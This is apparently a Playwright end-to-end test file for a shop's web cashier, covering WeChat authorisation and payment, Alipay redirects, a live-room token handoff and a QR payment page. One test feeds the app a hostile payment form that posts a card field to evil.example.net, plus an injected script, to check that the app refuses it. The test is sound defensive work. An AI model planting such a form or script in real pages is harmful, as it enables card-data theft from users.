import { test, expect } from './fixtures'
import { saysAfter } from './steps'
import { markPaid } from '../../server/data/orders'
import { routesOf } from './opened-route'
import { seedStorage, signIn } from './sign-in'
import { unpaidOrder } from './unpaid-order'

const CASHIER = 'pages/pay-way/pay-way'
const WECHAT_UA =
  'Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) ' +
  'Chrome/126.0 Mobile Safari/537.36 MicroMessenger/8.0.49.2600 NetType/WIFI Language/zh_CN'

test.describe('web cashier inside WeChat', () => {
  test.use({ userAgent: WECHAT_UA })

  test('without a code it leaves for WeChat authorisation, with no token in that address', async ({
    page,
    demo,
    baseUrl,
  }) => {
    const n = unpaidOrder(demo, 45)
    let authUrl = ''
    await page.route(/^https:\/\/open\.weixin\.qq\.com\//, (route) => {
      authUrl = route.request().url()
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>微信授权</p>' })
    })
    await seedStorage(page, { zuvTempUid: 'tmp-e2e', zuvUserInfo: { userId: '10001' } })
    await page.goto(`${baseUrl}#/${CASHIER}?orderNumbers=${n}&nolod=demo-token-10001`)
    await expect(page.getByText('微信授权')).toBeVisible()
    const auth = new URL(authUrl)
    expect(auth.searchParams.get('response_type')).toBe('code')
    // The authorisation page gets the order numbers back; the token waits in storage.
    expect(auth.searchParams.get('redirect_uri')).toMatch(
      new RegExp(`/h5/#/pages/AuthPage/AuthPage\\?orderNumbers=${n}$`),
    )
    expect(authUrl).not.toContain('nolod')
    expect(authUrl).not.toContain('demo-token')
  })

  test('back with a code it binds WeChat, pays through the JS bridge and opens the orders', async ({
    page,
    demo,
    baseUrl,
  }) => {
    const n = unpaidOrder(demo, 66)
    const routes = routesOf(page)
    await page.addInitScript(() => {
      const w = window as unknown as Record<string, unknown> & { __bridge: unknown[] }
      w.__bridge = []
      w.WeixinJSBridge = {
        invoke(name: string, args: unknown, cb: (r: { err_msg: string }) => void) {
          w.__bridge.push({ name, args })
          setTimeout(() => cb({ err_msg: 'get_brand_wcpay_request:ok' }), 50)
        },
      }
    })
    await seedStorage(page, {
      zuvTempUid: 'tmp-e2e',
      zuvUserInfo: { userId: '10001' },
      // Stored by the cashier before it left for the authorisation.
      zuvToken: 'demo-token-10001',
      todst: 'demo-token-10001',
    })
    // WeChat returns to the authorisation page with its code.
    await page.goto(`${baseUrl}#/pages/AuthPage/AuthPage?code=wx-code-1&orderNumbers=${n}`)
    await page.waitForFunction(() => location.hash.startsWith('#/pages/pay-way/pay-way'))
    expect(await page.evaluate(() => location.href)).not.toContain('nolod')
    await expect(page.getByTestId('amount')).toHaveText(/66\s*\.00/)
    await page.locator('[data-channel="wechatPay"]').click()
    await page.getByRole('button', { name: '确认支付' }).click()
    await expect(page.getByText('支付成功')).toBeVisible()
    await page.getByRole('button', { name: '确定', exact: true }).click()
    await routes.opened('package-user/pages/order-list/order-list?sts=0')

    const bind = demo.scripts.calls.find((c) => c.path === '/wechat/auth/callback')
    expect(bind?.query).toMatchObject({ code: 'wx-code-1', userId: '10001', type: '2' })
    const pay = demo.scripts.calls
      .filter((c) => c.path === '/wx/pay/byApp')
      .map((c) => JSON.parse(c.body))
    expect(pay).toEqual([{ orderNumber: n, payType: 5 }])
    const bridge = await page.evaluate(
      () => (window as unknown as { __bridge: unknown[] }).__bridge,
    )
    expect(bridge).toEqual([
      {
        name: 'getBrandWCPayRequest',
        args: expect.objectContaining({
          package: expect.stringMatching(/^prepay_id=wx/),
          signType: 'RSA',
        }),
      },
    ])
    expect(await page.evaluate(() => window.localStorage.getItem('code'))).toBeNull()
  })
})

test.describe('web cashier in a plain browser', () => {
  for (const [channel, path, body, page] of [
    ['aliPay', '/huifu/alipay/getQrCode', { payType: 8 }, '支付宝（演示）'],
    ['wechatPay', '/wx/pay/byApp', { payType: 4 }, '微信支付（演示）'],
  ] as const) {
    test(`${channel} gives way to the provider's page`, async ({ page: tab, demo, baseUrl }) => {
      const n = unpaidOrder(demo, 42)
      await signIn(tab)
      await tab.goto(`${baseUrl}#/${CASHIER}?orderNumbers=${n}`)
      await tab.locator(`[data-channel="${channel}"]`).click()
      await tab.getByRole('button', { name: '确认支付' }).click()
      await expect(tab.getByText(page)).toBeVisible()
      const sent = demo.scripts.calls.find((c) => c.path === path)
      expect(JSON.parse(sent?.body ?? '{}')).toMatchObject(body)
    })
  }
})

test.describe('Alipay page form', () => {
  test('a good form is rebuilt from its fields and posted; one with a script and an outside action is refused', async ({
    page,
    demo,
    baseUrl,
  }) => {
    await seedStorage(page, { zuvToken: 'demo-token-10001' })
    await page.goto(`${baseUrl}#/package-user/pages/recharge-balance/recharge-balance`)
    await page.getByRole('button', { name: /￥100\.00/ }).click()
    await page.locator('[data-channel="aliPay"]').click()

    demo.scripts.script('/p/balance/pay', {
      code: '00000',
      data:
        '<form action="https://evil.example.net/collect" method="post">' +
        '<input type="hidden" name="card" value="1"></form>' +
        '<script>window.__ran = 1</script>',
      times: 1,
    })
    await saysAfter(page, '支付地址无效，请稍后重试', () =>
      page.getByRole('button', { name: '立即充值' }).click(),
    )
    expect(
      await page.evaluate(() => (window as unknown as { __ran?: number }).__ran),
    ).toBeUndefined()
    expect(page.url()).toContain('recharge-balance')

    // Tapped again once the button takes taps: the click waits for it to be enabled and settled.
    await page.getByRole('button', { name: '立即充值' }).click()
    await expect(page.getByText('支付宝（演示）')).toBeVisible()
    const posted = demo.scripts.calls.find((c) => c.path === '/pay/page/alipay-gateway')
    expect(posted?.method).toBe('POST')
    const fields = new URLSearchParams(posted?.body ?? '')
    expect([...fields.keys()]).toEqual(['biz_content', 'charset', 'sign'])
    const recharge = demo.scripts.calls
      .filter((c) => c.path === '/p/balance/pay')
      .map((c) => JSON.parse(c.body))
    expect(recharge.at(-1)).toMatchObject({ payType: 5, id: 2 })
  })
})

test.describe('live room and scan page', () => {
  test('the live room hands over the token and the viewer, encoded; the anchor goes to the list', async ({
    page,
    baseUrl,
  }) => {
    await seedStorage(page, {
      zuvToken: 'demo-token-10001',
      zuvUserInfo: { userId: '10001', nickName: '林小满', pic: 'a.png', userMobile: '13800136621' },
    })
    await page.goto(
      `${baseUrl}#/package-activities/pages/wx-player/wx-player?roomId=8&liveUserId=20001`,
    )
    const src = await page.locator('iframe[title="live-room"]').getAttribute('src')
    const url = new URL(String(src))
    expect(url.pathname).toMatch(/\/package-activities\/pages\/live-room\/live-room$/)
    expect(JSON.parse(url.searchParams.get('liveWebViewInfo') ?? '')).toEqual({
      token: 'demo-token-10001',
      userInfo: { userId: '10001', nickName: '林小满', pic: 'a.png' },
    })

    await page.goto('about:blank')
    await page.goto(
      `${baseUrl}#/package-activities/pages/wx-player/wx-player?roomId=8&liveUserId=10001`,
    )
    await page.getByRole('button', { name: '确定', exact: true }).click()
    await page.waitForFunction(() =>
      location.hash.startsWith('#/pages/live-broadcast/live-broadcast'),
    )
  })

  test('the scan page draws a short-lived ticket, warns about it and leaves once paid', async ({
    page,
    demo,
    baseUrl,
  }) => {
    const n = unpaidOrder(demo, 30)
    await seedStorage(page, { zuvToken: 'demo-token-10001' })
    await page.goto(`${baseUrl}#/pages/rotWx/rotWx?orderNumbers=${n}&nolod=demo-token-10001`)
    await expect(page.getByRole('img', { name: '支付二维码' })).toBeVisible()
    await expect(page.getByRole('note')).toContainText('请勿转发')
    // The token was read once and left the address bar.
    expect(await page.evaluate(() => location.href)).not.toContain('nolod')
    const ticket = demo.scripts.calls.find((c) => c.path === '/p/order/payTicket')
    expect(JSON.parse(ticket?.body ?? '{}')).toEqual({ orderNumbers: n })
    // Paid from another phone: the page notices and goes home.
    await saysAfter(page, '支付成功正在为您跳转回首页', async () => markPaid(demo.state, n, 1))
    await page.waitForFunction(() => location.hash.startsWith('#/pages/index/index'))
  })
})
